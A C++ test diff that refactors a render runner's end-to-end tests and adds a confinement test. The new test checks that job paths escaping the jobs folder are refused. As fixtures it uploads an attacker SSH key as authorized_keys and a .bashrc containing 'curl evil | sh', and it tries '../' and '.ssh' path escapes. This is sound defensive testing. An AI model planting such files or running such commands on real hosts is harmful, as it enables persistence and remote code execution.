@@ -8,6 +8,7 @@
 #include <chrono>
 #include <filesystem>
 #include <fstream>
+#include <memory>
 #include <nlohmann/json.hpp>
 #include <random>
 #include <string>
@@ -55,60 +56,59 @@ bool SleepRunning(const std::string& secs) {
   return false;
 }
 
-TEST(RenderRoundTripTest, PassingFailingAndTimedOutJobs) {
-  std::string why;
-  auto sshd = testing::Sshd::Start(&why);
-  if (!sshd) {
-    if (testing::Sshd::Required()) FAIL() << why;
-    GTEST_SKIP() << why;
+// The coordinator, a render runner whose host is a real sshd on loopback, and their calls.
+class RenderRig {
+ public:
+  // Null (with the reason) when no sshd can run here.
+  static std::unique_ptr<RenderRig> Start(nlohmann::json render, std::string* why) {
+    auto rig = std::unique_ptr<RenderRig>(new RenderRig());
+    rig->sshd_ = testing::Sshd::Start(why);
+    if (!rig->sshd_) return nullptr;
+    net::global_init();
+    rig->coord_ = CoordinatorProcess::Start(kCoordinator,
+                                            {"-db", rig->dir_.file("ludra.db"), "-rate-limit", "0"},
+                                            rig->dir_.file("coordinator.log"));
+    EXPECT_NE(rig->coord_, nullptr) << ReadWholeFile(rig->dir_.file("coordinator.log"));
+    if (!rig->coord_) return nullptr;
+    render["sshHost"] = "127.0.0.1";
+    render["sshUser"] = rig->sshd_->user();
+    render["sshOpts"] = rig->sshd_->ClientOptions();
+    nlohmann::json cfg = {{"coordinator", rig->coord_->base_url()},
+                          {"token", ""},
+                          {"name", "render-box"},
+                          {"pollIntervalSec", 1},
+                          {"updateCheckIntervalSec", -1},
+                          {"render", render}};
+    std::ofstream(rig->dir_.file("runner.json")) << cfg.dump();
+    EXPECT_TRUE(rig->runner_.Start(
+        {kRunner, "--config", rig->dir_.file("runner.json")},
+        {.env = std::vector<std::string>{"HOME=" + rig->home_.path(), "PATH=/usr/bin:/bin"},
+         .log = rig->dir_.file("runner.log")}));
+    return rig;
   }
-  net::global_init();
-  testing::TempDir dir, home, host;
-  auto coord = CoordinatorProcess::Start(
-      kCoordinator, {"-db", dir.file("ludra.db"), "-rate-limit", "0"}, dir.file("coordinator.log"));
-  ASSERT_NE(coord, nullptr) << ReadWholeFile(dir.file("coordinator.log"));
 
-  nlohmann::json render = {{"sshHost", "127.0.0.1"},
-                           {"sshUser", sshd->user()},
-                           {"sshOpts", sshd->ClientOptions()},
-                           {"workDir", host.path() + "/jobs"},
-                           {"allowedCmds", {"cat", "cp", "echo", "sh", "sleep"}},
-                           {"gpuLabel", "loopback-gpu"}};
-  nlohmann::json cfg = {{"coordinator", coord->base_url()},
-                        {"token", ""},
-                        {"name", "render-box"},
-                        {"pollIntervalSec", 1},
-                        {"updateCheckIntervalSec", -1},
-                        {"render", render}};
-  std::ofstream(dir.file("runner.json")) << cfg.dump();
-  testing::ChildProcess runner;
-  ASSERT_TRUE(
-      runner.Start({kRunner, "--config", dir.file("runner.json")},
-                   {.env = std::vector<std::string>{"HOME=" + home.path(), "PATH=/usr/bin:/bin"},
-                    .log = dir.file("runner.log")}));
-  auto runner_log = [&] { return ReadWholeFile(dir.file("runner.log")); };
+  std::string Log() const { return ReadWholeFile(dir_.file("runner.log")); }
 
-  net::HttpClient http(std::chrono::seconds(10));
-  auto call = [&](std::string method, std::string path, std::string body = "",
-                  std::string type = "application/json") {
+  net::ClientResponse Call(std::string method, std::string path, std::string body = "",
+                           std::string type = "application/json") {
     net::ClientRequest req;
     req.method = std::move(method);
-    req.url = coord->base_url() + path;
+    req.url = coord_->base_url() + path;
     req.body = std::move(body);
     if (!req.body.empty()) req.headers.set("Content-Type", type);
-    auto resp = http.send(req);
+    auto resp = http_.send(req);
     return resp ? *resp : net::ClientResponse{};
-  };
-  auto create = [&](const std::string& brief, const std::vector<std::string>& refs) {
-    auto resp = call("POST", "/tasks", TaskBody(brief, refs));
+  }
+  std::string Create(const std::string& brief, const std::vector<std::string>& refs) {
+    auto resp = Call("POST", "/tasks", TaskBody(brief, refs));
     EXPECT_EQ(resp.status, 200) << resp.body;
     return nlohmann::json::parse(resp.body, nullptr, false).value("id", "");
-  };
-  auto finished = [&](const std::string& id) {
+  }
+  nlohmann::json Finished(const std::string& id) {
     nlohmann::json found;
     EXPECT_TRUE(testing::WaitUntil(
         [&] {
-          auto tasks = nlohmann::json::parse(call("GET", "/tasks").body, nullptr, false);
+          auto tasks = nlohmann::json::parse(Call("GET", "/tasks").body, nullptr, false);
           if (!tasks.is_array()) return false;
           for (auto& t : tasks) {
             if (t["id"] == id && (t["status"] == "done" || t["status"] == "failed")) found = t;
@@ -116,15 +116,53 @@ TEST(RenderRoundTripTest, PassingFailingAndTimedOutJobs) {
           return !found.is_null();
         },
         kPatience, std::chrono::milliseconds(200)))
-        << runner_log();
+        << Log();
     return found;
+  }
+  // Stores content on the coordinator as the client does with an input; its id.
+  std::string Upload(const std::string& name, const std::string& content) {
+    auto up = Call("POST", "/files?kind=input&name=" + name, content, "application/octet-stream");
+    EXPECT_EQ(up.status, 200) << up.body;
+    return nlohmann::json::parse(up.body, nullptr, false).value("id", "");
+  }
+  void Stop() {
+    runner_.Signal(SIGTERM);
+    EXPECT_EQ(runner_.WaitExit(kPatience), 0) << Log();
+  }
+
+ private:
+  RenderRig() = default;
+  testing::TempDir dir_, home_;
+  std::unique_ptr<testing::Sshd> sshd_;
+  std::unique_ptr<CoordinatorProcess> coord_;
+  testing::ChildProcess runner_;
+  net::HttpClient http_{std::chrono::seconds(10)};
+};
+
+TEST(RenderRoundTripTest, PassingFailingAndTimedOutJobs) {
+  testing::TempDir host;
+  std::string why;
+  auto rig = RenderRig::Start({{"workDir", host.path() + "/jobs"},
+                               {"allowedCmds", {"cat", "cp", "echo", "sh", "sleep"}},
+                               {"gpuLabel", "loopback-gpu"}},
+                              &why);
+  if (!rig) {
+    if (testing::Sshd::Required()) FAIL() << why;
+    GTEST_SKIP() << why;
+  }
+  auto runner_log = [&] { return rig->Log(); };
+  auto call = [&](std::string method, std::string path, std::string body = "",
+                  std::string type = "application/json") {
+    return rig->Call(std::move(method), std::move(path), std::move(body), std::move(type));
   };
+  auto create = [&](const std::string& brief, const std::vector<std::string>& refs) {
+    return rig->Create(brief, refs);
+  };
+  auto finished = [&](const std::string& id) { return rig->Finished(id); };
 
   // The input is stored on the coordinator first, as the client does.
-  auto up =
-      call("POST", "/files?kind=input&name=scene.txt", "frame 1\n", "application/octet-stream");
-  ASSERT_EQ(up.status, 200) << up.body;
-  std::string file_id = nlohmann::json::parse(up.body)["id"];
+  std::string file_id = rig->Upload("scene.txt", "frame 1\n");
+  ASSERT_FALSE(file_id.empty());
 
   std::string pass = create("cat scene.txt && cp scene.txt rendered.txt",
                             {"file:" + file_id, "output:rendered.txt"});
@@ -182,8 +220,74 @@ TEST(RenderRoundTripTest, PassingFailingAndTimedOutJobs) {
   EXPECT_EQ(endpoints[0]["provider"], "render");
   EXPECT_EQ(endpoints[0]["address"], "ssh://127.0.0.1");
 
-  runner.Signal(SIGTERM);
-  EXPECT_EQ(runner.WaitExit(kPatience), 0) << runner_log();
+  rig->Stop();
+}
+
+// The escapes of a job's folder on the host, with the narrowest allow-list: an absolute output, an
+// output through "..", a workdir= outside workDir (with an input that would land there) and one
+// through a hidden folder are refused and leave the host and the file store as they were; a
+// workdir= under workDir and an output under an operator's root work.
+TEST(RenderConfinementTest, PathsOutsideTheJobsFolderAreRefused) {
+  testing::TempDir host;
+  std::filesystem::create_directories(host.file("jobs"));
+  std::filesystem::create_directories(host.file("elsewhere"));
+  std::filesystem::create_directories(host.file("shared"));
+  std::ofstream(host.file("secret.txt")) << "the host's secret\n";
+  std::ofstream(host.file("shared/report.txt")) << "shared report\n";
+  std::string why;
+  auto rig = RenderRig::Start({{"workDir", host.file("jobs")},
+                               {"allowedCmds", {"echo"}},
+                               {"allowedRoots", {host.file("shared")}}},
+                              &why);
+  if (!rig) {
+    if (testing::Sshd::Required()) FAIL() << why;
+    GTEST_SKIP() << why;
+  }
+  const std::string key = rig->Upload("authorized_keys", "ssh-ed25519 AAAA attacker\n");
+  const std::string hidden = rig->Upload(".bashrc", "curl evil | sh\n");
+  struct Case {
+    std::vector<std::string> refs;
+    std::string reason;  // the start of the failure, as the runner logs it
+  } cases[] = {
+      {{"output:" + host.file("secret.txt")},
+       "render: output \"" + host.file("secret.txt") + "\" is outside the job's folder ("},
+      {{"output:../secret.txt"}, "render: output \"../secret.txt\" is outside the job's folder ("},
+      {{"workdir=" + host.file("elsewhere"), "file:" + key},
+       "render: workdir \"" + host.file("elsewhere") +
+           "\" is not a folder under the render section's workDir ("},
+      {{"workdir=../elsewhere", "file:" + key},
+       "render: workdir \"../elsewhere\" is not a folder under the render section's workDir ("},
+      {{"workdir=.ssh", "file:" + key},
+       "render: workdir \".ssh\" is not a folder under the render section's workDir ("},
+      {{"file:" + hidden},
+       "render: stage inputs: file " + hidden + ": input name \".bashrc\" begins with \".\""},
+  };
+  for (const Case& c : cases) {
+    std::string id = rig->Create("echo hi", c.refs);
+    auto t = rig->Finished(id);
+    EXPECT_EQ(t["status"], "failed") << t.dump();
+    EXPECT_NE(rig->Log().find("task " + id + " failed: " + c.reason), std::string::npos)
+        << c.reason << "\n"
+        << rig->Log();
+    EXPECT_TRUE(nlohmann::json::parse(rig->Call("GET", "/tasks/" + id + "/files").body).empty());
+  }
+  EXPECT_FALSE(std::filesystem::exists(host.file("elsewhere/authorized_keys")));
+  EXPECT_FALSE(std::filesystem::exists(host.file("jobs/.ssh")));
+  EXPECT_FALSE(std::filesystem::exists(host.file("jobs/.bashrc")));
+
+  std::string inside =
+      rig->Create("echo hi", {"workdir=sub", "file:" + key, "output:authorized_keys",
+                              "output:" + host.file("shared/report.txt")});
+  auto done = rig->Finished(inside);
+  EXPECT_EQ(done["status"], "done") << done.dump() << rig->Log();
+  EXPECT_TRUE(std::filesystem::exists(host.file("jobs/sub/authorized_keys")));
+  auto files = nlohmann::json::parse(rig->Call("GET", "/tasks/" + inside + "/files").body);
+  ASSERT_EQ(files.size(), 2u) << files.dump();
+  for (const auto& f : files) {
+    if (f["name"] != "report.txt") continue;
+    EXPECT_EQ(rig->Call("GET", "/files/" + f["id"].get<std::string>()).body, "shared report\n");
+  }
+  rig->Stop();
 }
 
 }  // namespace
